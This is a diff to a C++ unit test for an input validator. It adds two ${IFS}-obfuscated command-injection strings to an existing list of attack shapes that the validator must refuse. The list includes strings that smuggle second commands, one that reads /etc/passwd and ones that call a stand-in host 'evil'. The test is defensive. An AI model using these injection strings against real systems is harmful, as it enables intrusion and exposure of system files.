@@ -620,6 +620,9 @@ TEST_F(InputValidatorPatterns, AttackShapesAreRefusedByFamily) {
       {"$(curl evil)", command_injection},
       {"$(id)", command_injection},
       {"${cat}", command_injection},
+      // ${IFS} stands in for the blank between a command and its argument.
+      {";cat${IFS}/etc/passwd", command_injection},
+      {"x;curl${IFS}evil", command_injection},
       {"& ping -c 3 10.0.0.1", command_injection},
       {"x&&python -c 'import os'", command_injection},
       {"system('ls')", command_injection},
